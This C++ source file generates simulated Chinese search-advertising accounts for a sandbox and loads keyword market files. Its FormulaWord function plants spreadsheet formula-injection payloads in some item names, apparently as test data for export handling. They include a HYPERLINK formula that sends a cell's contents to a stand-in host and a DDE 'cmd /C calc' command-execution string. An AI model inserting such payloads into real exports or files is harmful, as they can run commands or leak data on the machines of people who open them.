/*
 * Generates a simulated advertising account for the sandbox, or builds one from a market file.
 * Plans, groups and keywords sit in flat vectors. A plan finds its groups by first index and
 * count, and a group finds its keywords the same way. Each id is a base plus the item's 1-based
 * position, so the index lookups need only a subtraction. Generate draws account values from one
 * generator and each item's values from a hash of the seed and the item's id. Both constructors
 * end with IndexWords, which chains keywords that share a text.
 */
#include "Account.h"

#include <cmath>
#include <cstdio>
#include <ctime>
#include <fstream>
#include <sstream>

#include <rapidjson/document.h>

#include "Areas.h"
#include "Rng.h"

namespace kav::sandbox {

namespace {

// Entry 0 of kCities, kAdjectives and kModifiers is empty, so a keyword text can leave that part
// out. Draws for company, plan and group names and for negative words add 1 to the index to skip
// it.
const std::vector<std::string_view> kCities = {"",       "北京", "上海",   "广州", "深圳", "杭州", "成都", "武汉",
                                               "南京",   "西安", "重庆",   "天津", "苏州", "长沙", "郑州", "青岛",
                                               "沈阳",   "大连", "厦门",   "宁波", "合肥", "济南", "福州", "昆明",
                                               "哈尔滨", "长春", "石家庄", "太原", "南昌", "南宁", "贵阳"};
const std::vector<std::string_view> kAdjectives = {"",     "专业", "正规", "成人", "少儿", "周末",
                                                   "靠谱", "高端", "平价", "本地", "线上", "24小时"};
// A core word, plus the Latin stem that becomes the account's domain when Generate picks this core
// as the main one.
struct Core {
    std::string_view word;
    std::string_view domain;
};
const std::vector<Core> kCores = {
    {"英语培训", "yingyu"},    {"会计培训", "kuaiji"},    {"雅思培训", "yasi"},        {"考研辅导", "kaoyan"},
    {"公务员考试", "gongkao"}, {"装修公司", "zhuangxiu"}, {"二手房", "fangchan"},      {"搬家公司", "banjia"},
    {"家政服务", "jiazheng"},  {"月嫂", "yuesao"},        {"保洁", "baojie"},          {"租车", "zuche"},
    {"驾校", "jiaxiao"},       {"律师咨询", "lvshi"},     {"商标注册", "shangbiao"},   {"公司注册", "zhuce"},
    {"代理记账", "jizhang"},   {"旅游团", "lvyou"},       {"机票", "jipiao"},          {"酒店预订", "jiudian"},
    {"婚纱摄影", "hunsha"},    {"少儿编程", "biancheng"}, {"钢琴培训", "gangqin"},     {"美术培训", "meishu"},
    {"网站建设", "jianzhan"},  {"小程序开发", "xcx"},     {"SEO优化", "seo"},          {"空调维修", "kongtiao"},
    {"冰箱维修", "bingxiang"}, {"开锁", "kaisuo"},        {"管道疏通", "shutong"},     {"鲜花速递", "xianhua"},
    {"蛋糕配送", "dangao"},    {"办公家具", "jiaju"},     {"净水器", "jingshui"},      {"电动车", "diandong"},
    {"二手车", "ershouche"},   {"留学中介", "liuxue"},    {"健身房", "jianshen"},      {"瑜伽馆", "yujia"},
    {"游泳培训", "youyong"},   {"舞蹈培训", "wudao"},     {"厨师培训", "chushi"},      {"电脑培训", "diannao"},
    {"平面设计培训", "sheji"}, {"翻译公司", "fanyi"},     {"广告设计", "guanggao"},    {"印刷厂", "yinshua"},
    {"物流公司", "wuliu"},     {"仓储服务", "cangchu"},   {"全屋定制", "dingzhi"},     {"实木地板", "diban"},
    {"瓷砖", "cizhuan"},       {"卫浴", "weiyu"},         {"断桥铝门窗", "menchuang"}, {"窗帘", "chuanglian"},
    {"灯具", "dengju"},        {"床垫", "chuangdian"},    {"沙发", "shafa"},           {"宠物医院", "chongwu"},
    {"口腔诊所", "kouqiang"},  {"眼镜店", "yanjing"},     {"摄影培训", "sheying"},     {"茶叶批发", "chaye"}};
const std::vector<std::string_view> kModifiers = {"",     "哪家好",   "多少钱", "价格",   "费用",   "排名",    "推荐",
                                                  "电话", "地址",     "官网",   "怎么样", "靠谱吗", "便宜",    "附近",
                                                  "口碑", "收费标准", "报名",   "加盟",   "招聘",   "培训班",  "公司",
                                                  "机构", "一对一",   "在线",   "团购",   "优惠",   "联系方式"};

// Texts a spreadsheet would run: every lead character that starts a formula.
std::string FormulaWord(const std::string& base, uint64_t h) {
    // h is the hash of the item being named, so a given plan, group or keyword always gets the
    // same one of the six shapes. For example, h = 14 gives case 2, a leading minus.
    switch (h % 6) {
        case 0:
            return "=HYPERLINK(\"http://x.example/?\"&A2,\"" + base + "\")";
        case 1:
            return "+" + base + "+1";
        case 2:
            return "-1+" + base;
        case 3:
            return "@SUM(1+1)" + base;
        case 4:
            return "\t=" + base;
        default:
            return "=cmd|' /C calc'!A0" + base;
    }
}

// Hostile texts: quotes, separators, SQL and LIKE wildcards, emoji, long names.
std::string HostileWord(const std::string& base, uint64_t h) {
    // Ten shapes, chosen by h % 10 as in FormulaWord. For example, h = 23 gives case 3, a percent
    // sign before the base.
    switch (h % 10) {
        case 0:
            return "老王's" + base;
        case 1:
            return "\"正品\"" + base;
        case 2:
            return base + ",价格,电话";
        case 3:
            return "100%通过" + base;
        case 4:
            return base + "_优惠_活动";
        case 5:
            return base + "🌹同城";
        case 6:
            return "A&B=" + base;
        case 7:
            return base + "%E4%B8%AD";
        case 8:
            return "C++ " + base + " 50%off";
        default: {
            // 60+ characters whatever the base.
            std::string s = base +
                            "提供全方位一站式服务欢迎来电咨询价格优惠质量保证全国连锁十年老店值得信赖期待您的光临"
                            "本店所有产品均可上门安装售后无忧";
            return s;
        }
    }
}

// Rounds to cents: 3.14159 becomes 314.159, rounds to 314 and returns 3.14.
double Round2(double v) { return std::round(v * 100.0) / 100.0; }

const int64_t kEpoch2023 = 1672502400;  // 2023-01-01 00:00 China time

}  // namespace

// Gives the API word for each status. The return after the switch only serves a value outside the
// enumerators.
const char* KwStatusText(KwStatus s) {
    switch (s) {
        case KwStatus::Enable:
            return "enable";
        case KwStatus::Pause:
            return "pause";
        case KwStatus::Pending:
            return "pending";
        case KwStatus::Reject:
            return "reject";
        case KwStatus::Delete:
            return "delete";
        case KwStatus::Ineffective:
            return "ineffective";
    }
    return "enable";
}

const char* MobileStatusText(MobileStatus s) {
    switch (s) {
        case MobileStatus::Pass:
            return "pass";
        case MobileStatus::Pending:
            return "pending";
        case MobileStatus::Reject:
            return "reject";
        case MobileStatus::Ineffective:
            return "ineffective";
    }
    return "pass";
}

// ParseMatchType reads these same words back, so changing a word here changes what it accepts.
const char* MatchTypeText(MatchType m) {
    switch (m) {
        case MatchType::Exact:
            return "exact";
        case MatchType::Broad:
            return "broad";
        case MatchType::Phrase:
            return "phrase";
        case MatchType::PhraseIntelligence:
            return "phrase_intelligence";
    }
    return "exact";
}

// Only Enable and Pause can be read, in the short or the -ed form. Any other word, including the
// other words KwStatusText writes, returns false and leaves *out untouched.
bool ParseKwStatus(std::string_view t, KwStatus* out) {
    if (t == "enable" || t == "enabled") {
        *out = KwStatus::Enable;
        return true;
    }
    if (t == "pause" || t == "paused") {
        *out = KwStatus::Pause;
        return true;
    }
    return false;
}

// Inverts MatchTypeText by trying each enumerator in turn. The match is exact and case-sensitive.
bool ParseMatchType(std::string_view t, MatchType* out) {
    for (MatchType m : {MatchType::Exact, MatchType::Broad, MatchType::Phrase, MatchType::PhraseIntelligence}) {
        if (t == MatchTypeText(m)) {
            *out = m;
            return true;
        }
    }
    return false;
}

// Adds eight hours and formats the result as UTC, which prints the wall time at UTC+8. For
// example, an instant at 16:00 UTC comes out as 00:00 of the next day.
std::string FormatTime(int64_t t) {
    time_t s = static_cast<time_t>(t + 8 * 3600);
    tm v{};
    gmtime_r(&s, &v);
    char b[80];
    std::snprintf(b, sizeof(b), "%04d-%02d-%02d %02d:%02d:%02d", v.tm_year + 1900, v.tm_mon + 1, v.tm_mday, v.tm_hour,
                  v.tm_min, v.tm_sec);
    return b;
}

// Each account index gets its own id block. Index 2 gives plans from 102000001, groups from
// 2200000001 and keywords from 32000000001. The bases must be set before Generate, which uses them
// for ids and hash seeds.
Account::Account(const AccountParams& params) : m_params(params) {
    m_planBase = 100000000ULL + params.index * 1000000ULL;
    m_groupBase = 2000000000ULL + params.index * 100000000ULL;
    m_keywordBase = 30000000000ULL + params.index * 1000000000ULL;
    Generate();
}

// Ids run from base + 1 to base + size. With base 100000000 and three plans, 100000001 gives 0 and
// 100000003 gives 2, while 100000000 and 100000004 both give -1. The group and keyword lookups
// follow the same rule.
int64_t Account::PlanIndex(uint64_t id) const {
    if (id <= m_planBase || id > m_planBase + plans.size()) return -1;
    return static_cast<int64_t>(id - m_planBase - 1);
}
int64_t Account::GroupIndex(uint64_t id) const {
    if (id <= m_groupBase || id > m_groupBase + groups.size()) return -1;
    return static_cast<int64_t>(id - m_groupBase - 1);
}
int64_t Account::KeywordIndex(uint64_t id) const {
    if (id <= m_keywordBase || id > m_keywordBase + keywords.size()) return -1;
    return static_cast<int64_t>(id - m_keywordBase - 1);
}

// Gives the lowest index with that text, or UINT32_MAX; the other matches follow through
// nextSameWord. The map's keys view the keywords' own strings, so after keywords change,
// IndexWords must run again before any lookup.
uint32_t Account::FirstWithWord(std::string_view word) const {
    auto it = m_byWord.find(word);
    return it == m_byWord.end() ? UINT32_MAX : it->second;
}

// Uses only the first host of allowDomain, up to the comma, and 1-based plan and group numbers. A
// keyword in group 4 of plan 0 gets the path /p1/g5.html.
std::string Account::DestinationUrl(const Keyword& k) const {
    const Group& g = groups[k.group];
    std::string u = "https://" + allowDomain.substr(0, allowDomain.find(',')) + "/p" + std::to_string(g.plan + 1) +
                    "/g" + std::to_string(k.group + 1) + ".html?kw=" + std::to_string(k.id) + "&src=360";
    return u;
}

// Puts the keyword id in the path and the 1-based group number in utm_term.
std::string Account::MobileDestinationUrl(const Keyword& k) const {
    return "https://" + allowMobileDomain + "/m/" + std::to_string(k.id) +
           "?from=360&utm_term=" + std::to_string(k.group + 1);
}

// All three vectors are sized first and then filled in one pass. The running counters g and k keep
// each plan's groups and each group's keywords contiguous, which firstGroup and firstKeyword rely
// on. Within one item, reordering or adding draws shifts every later value.
void Account::Generate() {
    const AccountParams& s = m_params;
    // Only account-wide values come from this generator.
    Rng rng(Combine(s.seed, 0xacc0 + s.index));
    const Core& mainCore = kCores[rng.Below(static_cast<uint32_t>(kCores.size()))];
    std::string city(kCities[1 + rng.Below(static_cast<uint32_t>(kCities.size() - 1))]);
    companyName = city + "凯维" + std::string(mainCore.word) + "有限公司";
    // The domain is the stem plus 100 + index, so stem yingyu at index 3 gives yingyu103.
    // allowDomain lists its two hosts separated by a comma.
    std::string dom = std::string(mainCore.domain) + std::to_string(100 + s.index);
    allowDomain = "www." + dom + ".com.cn,m." + dom + ".com.cn/";
    allowMobileDomain = "m." + dom + ".com.cn";
    email = "ads" + std::to_string(s.index) + "@" + dom + ".com.cn";
    status = 1;
    // The budget is 3000 plus a multiple of 500, and the app budget is half of it.
    budget = 3000 + rng.Below(20) * 500;
    appBudget = budget / 2;
    mvBudget = 0;
    balance = Round2(rng.Uniform(800, 60000));

    plans.resize(s.plans);
    groups.resize(static_cast<size_t>(s.plans) * s.groupsPerPlan);
    keywords.resize(groups.size() * s.keywordsPerGroup);
    const std::vector<std::string> provinces = ProvinceCodes();
    static const char* kPlanKinds[] = {"品牌", "通用", "竞品", "地域", "移动", "活动"};

    // Unique keyword texts: keyword number -> a scrambled combination of the word parts.
    const uint64_t combos = kCities.size() * kAdjectives.size() * kCores.size() * kModifiers.size();
    // Keyword number k maps to combination (k * 1000003 + offset) mod combos. combos is 31 × 12 ×
    // 64 × 27 = 642816 = 2^8 × 3^4 × 31, and 1000003 shares none of these factors. So the first
    // 642816 keywords get distinct combinations, and consecutive keywords land far apart.
    const uint64_t scramble = 1000003;
    // offset shifts the sequence by seed, so different seeds start on different combinations.
    const uint64_t offset = Mix64(s.seed) % combos;

    uint32_t g = 0, k = 0;
    for (uint32_t p = 0; p < s.plans; ++p) {
        Plan& pl = plans[p];
        uint64_t ph = Combine(s.seed, m_planBase + p + 1);
        Rng pr(ph);
        pl.id = m_planBase + p + 1;
        const Core& pc = kCores[pr.Below(static_cast<uint32_t>(kCores.size()))];
        // The city cycles over the non-empty entries by plan number, and the kind cycles over the
        // six entries of kPlanKinds.
        pl.name = std::string(kCities[1 + p % (kCities.size() - 1)]) + "-" + std::string(pc.word) + "-" +
                  kPlanKinds[p % 6] + "计划" + std::to_string(p + 1);
        // Plans 3, 10, 17 and so on get a rewritten name, with the shape chosen by the plan's
        // hash.
        if (p % 7 == 3) pl.name = s.formulaNames ? FormulaWord(pl.name, ph) : HostileWord(pl.name, ph);
        // Because || stops early, plan 0 also skips this draw, so each of its later draws comes
        // one step earlier than for other plans.
        pl.enabled = p == 0 || !pr.Chance(0.1);
        // Some plans get a budget of 0; the rest get 100 plus a multiple of 20.
        pl.budget = pr.Chance(0.3) ? 0 : 100 + pr.Below(50) * 20;
        // Plan 1 is shown everywhere, always: tests and demos start from it.
        if (p != 0 && pr.Chance(0.35)) {
            // Picks one to four province codes and skips any repeat, so fewer may be stored. Plans
            // not chosen here keep an empty region list.
            uint32_t n = 1 + pr.Below(4);
            for (uint32_t i = 0; i < n; ++i) {
                const std::string& code = provinces[pr.Below(static_cast<uint32_t>(provinces.size()))];
                bool dup = false;
                for (auto& c : pl.regions) dup = dup || c == code;
                if (!dup) pl.regions.push_back(code);
            }
        }
        // Most plans run around the clock; some only on working hours or weekdays.
        double sched = pr.Uniform();
        // Bit h of a mask stands for hour h, so 0xFFFFFF is all 24 hours and 0x3FFF00 sets bits 8
        // to 21. A sched below 0.15 gives working hours on every day, and 0.15 up to 0.22 clears
        // days 6 and 7. Plan 0 and all other values stay on all day. Only entries 1 to 7 are
        // written.
        for (int w = 1; w <= 7; ++w) {
            uint32_t mask = 0xFFFFFF;
            if (p != 0 && sched < 0.15) mask = 0x3FFF00;                      // 8:00-21:59
            if (p != 0 && sched >= 0.15 && sched < 0.22 && w >= 6) mask = 0;  // weekdays only
            pl.hours[w] = mask;
        }
        // Plan times fall within 400 days after kEpoch2023, with updates up to 200 days later.
        // startDate keeps the first ten characters of FormatTime, the date part.
        pl.addTime = kEpoch2023 + static_cast<int64_t>(pr.Below(400 * 86400));
        pl.updateTime = pl.addTime + pr.Below(200 * 86400);
        pl.startDate = FormatTime(pl.addTime).substr(0, 10);
        pl.endDate = pr.Chance(0.8) ? "" : "2030-12-31";
        static const int kRates[] = {100, 100, 80, 120, 150, 60};
        // 100 appears twice in kRates, so it comes up twice as often as the other rates.
        pl.mobilePriceRate = kRates[pr.Below(6)];
        // Adds up to three negative words; the third one, i == 2, has its last part in double
        // quotes.
        uint32_t nNeg = pr.Below(4);
        for (uint32_t i = 0; i < nNeg; ++i)
            pl.negWords.push_back(std::string(kModifiers[1 + pr.Below(static_cast<uint32_t>(kModifiers.size() - 1))]) +
                                  (i == 2 ? "\"免费\"" : "免费"));
        if (pr.Chance(0.3)) pl.exactNegWords.push_back(std::string(pc.word) + "招聘");
        static const char* kDevices[] = {"all", "all", "all", "all", "computer", "mobile"};
        // Plan 0 always targets all devices; other plans do so in four draws of six.
        pl.device = p == 0 ? "all" : kDevices[pr.Below(6)];
        pl.isPrecise = pr.Chance(0.2) ? 1 : 0;
        // This plan's groups run from firstGroup to firstGroup + groupCount, and g keeps counting
        // across plans.
        pl.firstGroup = g;
        pl.groupCount = s.groupsPerPlan;

        for (uint32_t gi = 0; gi < s.groupsPerPlan; ++gi, ++g) {
            Group& gr = groups[g];
            uint64_t gh = Combine(s.seed, m_groupBase + g + 1);
            Rng grng(gh);
            gr.id = m_groupBase + g + 1;
            gr.plan = p;
            const Core& gc = kCores[grng.Below(static_cast<uint32_t>(kCores.size()))];
            gr.name = std::string(gc.word) + "-" +
                      std::string(kModifiers[1 + grng.Below(static_cast<uint32_t>(kModifiers.size() - 1))]) + "组" +
                      std::to_string(gi + 1);
            // g counts across the whole account, so groups 5, 16, 27 and so on get a rewritten
            // name whatever their plan.
            if (g % 11 == 5) gr.name = s.formulaNames ? FormulaWord(gr.name, gh) : HostileWord(gr.name, gh);
            gr.enabled = gi == 0 || !grng.Chance(0.08);
            gr.price = Round2(grng.Uniform(0.5, 5.0));
            if (grng.Chance(0.3)) gr.negWords.push_back(std::string(gc.word) + "免费");
            if (grng.Chance(0.2)) gr.exactNegWords.push_back(std::string(gc.word) + "自学");
            // Group times start within 30 days of the plan's addTime, and keyword times start
            // within 60 days of the group's.
            gr.addTime = pl.addTime + grng.Below(30 * 86400);
            gr.updateTime = gr.addTime + grng.Below(100 * 86400);
            gr.firstKeyword = k;
            gr.keywordCount = s.keywordsPerGroup;

            for (uint32_t ki = 0; ki < s.keywordsPerGroup; ++ki, ++k) {
                Keyword& kw = keywords[k];
                kw.id = m_keywordBase + k + 1;
                kw.group = g;
                // Keywords use no generator. Each value comes from Mix64 of the keyword hash plus
                // its own offset, so the attributes do not depend on one another or on draw order.
                uint64_t kh = Combine(s.seed, kw.id);
                // c is read as mixed-radix digits: the modifier is lowest, then the core, the
                // adjective and the city. For c = 100, the modifier is 100 % 27 = 19, the core is
                // 3 % 64 = 3, and the adjective and city are both 0. That gives core 3 plus
                // modifier 19, with no city or adjective.
                uint64_t c = (static_cast<uint64_t>(k) * scramble + offset) % combos;
                size_t mi = c % kModifiers.size();
                c /= kModifiers.size();
                size_t ci = c % kCores.size();
                c /= kCores.size();
                size_t ai = c % kAdjectives.size();
                c /= kAdjectives.size();
                size_t ti = c % kCities.size();
                std::string w;
                w.reserve(48);
                w.append(kCities[ti]).append(kAdjectives[ai]).append(kCores[ci].word).append(kModifiers[mi]);
                // Past the combination count, k and k + 642816 get the same combination, so the
                // quotient is appended to keep them apart; k = 642821 gets a trailing 1.
                if (k >= combos) w += std::to_string(k / combos);
                // About hostileShare of the keywords, picked by hash, get a rewritten text.
                // IndexWords chains any texts that end up equal.
                if (Unit(Mix64(kh ^ 0x5a5a)) < s.hostileShare)
                    w = s.formulaNames ? FormulaWord(w, kh) : HostileWord(w, kh);
                kw.word = std::move(w);
                // The market value of a word decides its price level (see Auction).
                double value = 0.5 + 11.5 * std::pow(Unit(HashText(kw.word, s.seed)), 2.0);
                // For unit draws between 0 and 1, value runs from 0.5 to 12, and squaring leaves
                // most words cheap. A draw of 0.5 gives value 3.375, so lowestPrice is max(0.3,
                // 0.51) = 0.51. With Unit(kh) = 0.5, the price is 3.375 × 0.9 = 3.0375, rounded to
                // 3.04.
                kw.lowestPrice = static_cast<float>(std::max(0.3, Round2(value * 0.15)));
                kw.price = std::max(static_cast<double>(kw.lowestPrice), Round2(value * (0.5 + 0.8 * Unit(kh))));
                if (kw.price >= 999.99) kw.price = 999.99;
                kw.quality = static_cast<float>(0.7 + 0.6 * Unit(Mix64(kh + 1)));
                double st = Unit(Mix64(kh + 2));
                // The shares are 82% enable, 6% pause, 4% pending, 3% reject and 5% ineffective,
                // so Delete is never generated.
                kw.status = st < 0.82   ? KwStatus::Enable
                            : st < 0.88 ? KwStatus::Pause
                            : st < 0.92 ? KwStatus::Pending
                            : st < 0.95 ? KwStatus::Reject
                                        : KwStatus::Ineffective;
                // So every group with keywords has at least one enabled keyword.
                if (ki == 0) kw.status = KwStatus::Enable;
                double ms = Unit(Mix64(kh + 3));
                // The mobile shares are 90% pass, 5% pending, 3% reject and 2% ineffective.
                kw.mobileStatus = ms < 0.9    ? MobileStatus::Pass
                                  : ms < 0.95 ? MobileStatus::Pending
                                  : ms < 0.98 ? MobileStatus::Reject
                                              : MobileStatus::Ineffective;
                kw.matchType = static_cast<MatchType>(Mix64(kh + 4) % 4);
                kw.wildcard = (Mix64(kh + 5) % 10) == 0 ? 1 : 0;
                kw.addTime = gr.addTime + static_cast<int64_t>(Mix64(kh + 6) % (60 * 86400));
                kw.updateTime = kw.addTime + static_cast<int64_t>(Mix64(kh + 7) % (60 * 86400));
            }
        }
    }
    // Must follow the last change to any text, since the index views the final strings.
    IndexWords();
}

// Walks the indexes downward. The first time a text is seen, it maps to its highest index; each
// lower duplicate points nextSameWord at the current holder and takes its place. Texts at 2, 5 and
// 9 give map 9, then 5 with next 9, then 2 with next 5, so the chain runs 2, 5, 9.
void Account::IndexWords() {
    m_byWord.clear();
    m_byWord.reserve(keywords.size());
    // i-- > 0 counts from size - 1 down to 0, and the loop ends before the unsigned counter is
    // used after wrapping.
    for (uint32_t i = static_cast<uint32_t>(keywords.size()); i-- > 0;) {
        auto [it, inserted] = m_byWord.emplace(std::string_view(keywords[i].word), i);
        if (!inserted) {
            keywords[i].nextSameWord = it->second;
            it->second = i;
        }
    }
}

namespace {

// A missing list is valid and adds nothing. A present list must be an array of at most 1000
// numbers, each from 0 to 100000; the negated >= test also fails for NaN. On false, bids read
// before the bad one stay in out.
bool ReadBids(const rapidjson::Value& k, const char* key, std::vector<double>* out) {
    if (!k.HasMember(key)) return true;
    const auto& v = k[key];
    if (!v.IsArray() || v.Size() > 1000) return false;
    for (const auto& b : v.GetArray()) {
        if (!b.IsNumber() || !(b.GetDouble() >= 0) || b.GetDouble() > 100000) return false;
        out->push_back(b.GetDouble());
    }
    return true;
}

}  // namespace

// Reads the whole file, checks the top-level members, then checks each keyword. On false, err says
// why, and out may already hold the user, the base and the keywords before the failing one.
bool LoadMarketFile(const std::string& path, MarketFile* out, std::string* err) {
    std::ifstream in(path, std::ios::binary);
    if (!in) {
        *err = "cannot read the market file " + path;
        return false;
    }
    std::stringstream ss;
    ss << in.rdbuf();
    const std::string text = ss.str();
    rapidjson::Document d;
    d.Parse(text.c_str(), text.size());
    if (d.HasParseError() || !d.IsObject() || !d.HasMember("user") || !d["user"].IsString() ||
        !d.HasMember("keywordBase") || !d["keywordBase"].IsUint64() || !d.HasMember("keywords") ||
        !d["keywords"].IsArray()) {
        *err = "not a market file (user, keywordBase and keywords expected): " + path;
        return false;
    }
    out->user = d["user"].GetString();
    out->keywordBase = d["keywordBase"].GetUint64();
    // The caps on keywordBase and on the list size keep every rehearsal id, keywordBase + i + 1,
    // far below the uint64_t limit.
    if (out->user.empty() || out->keywordBase > (1ULL << 60) || d["keywords"].Size() > 5000000) {
        *err = "market file out of range: " + path;
        return false;
    }
    size_t n = 0;
    for (const auto& k : d["keywords"].GetArray()) {
        ++n;
        MarketKeyword m;
        // word must be a non-empty string and price any number; the computer and mobile bid lists
        // are optional.
        if (!k.IsObject() || !k.HasMember("word") || !k["word"].IsString() || k["word"].GetStringLength() == 0 ||
            !k.HasMember("price") || !k["price"].IsNumber() || !ReadBids(k, "computer", &m.computer) ||
            !ReadBids(k, "mobile", &m.mobile)) {
            *err = "market file: keyword " + std::to_string(n) + " needs a word, a price and bid lists";
            return false;
        }
        m.word = k["word"].GetString();
        m.price = k["price"].GetDouble();
        // When absent or of the wrong type, lowestPrice and mobileRate keep the values a new
        // MarketKeyword starts with.
        if (k.HasMember("lowestPrice") && k["lowestPrice"].IsNumber()) m.lowestPrice = k["lowestPrice"].GetDouble();
        if (k.HasMember("mobileRate") && k["mobileRate"].IsInt()) m.mobileRate = k["mobileRate"].GetInt();
        // A rate outside 1 to 1000, read from the file or not, falls back to 100; 0 and 1500 both
        // become 100.
        if (m.mobileRate < 1 || m.mobileRate > 1000) m.mobileRate = 100;
        out->keywords.push_back(std::move(m));
    }
    return true;
}

// Does not call Generate. It uses fixed plan and group bases and the file's keywordBase, with one
// always-on plan and one group holding every file keyword in file order. Members not set here keep
// their declared defaults.
Account::Account(const AccountParams& params, const MarketFile& market) : m_params(params) {
    m_planBase = 100000000ULL;
    m_groupBase = 2000000000ULL;
    m_keywordBase = market.keywordBase;
    companyName = "演练账户";
    allowDomain = "www.rehearsal.example,m.rehearsal.example/";
    allowMobileDomain = "m.rehearsal.example";
    email = "ads@rehearsal.example";
    balance = 100000;
    budget = 0;
    plans.resize(1);
    Plan& p = plans[0];
    p.id = m_planBase + 1;
    p.name = "演练计划";
    for (int w = 1; w <= 7; ++w) p.hours[static_cast<size_t>(w)] = 0xFFFFFF;
    p.device = "all";
    p.groupCount = 1;
    groups.resize(1);
    Group& g = groups[0];
    g.id = m_groupBase + 1;
    g.name = "演练组";
    g.price = 1;
    g.keywordCount = static_cast<uint32_t>(market.keywords.size());
    keywords.resize(market.keywords.size());
    for (size_t i = 0; i < keywords.size(); ++i) {
        const MarketKeyword& m = market.keywords[i];
        Keyword& k = keywords[i];
        // With base 5000, the third entry gets id 5003, and KeywordIndex(5003) returns 2, its
        // position in the file.
        k.id = m_keywordBase + i + 1;
        k.word = m.word;
        k.price = m.price;
        k.lowestPrice = static_cast<float>(m.lowestPrice);
        k.quality = 1.0f;
        // LoadMarketFile keeps mobileRate within 1 to 1000, which fits in uint16_t.
        k.mobileRate = static_cast<uint16_t>(m.mobileRate);
    }
    IndexWords();
}

}  // namespace kav::sandbox
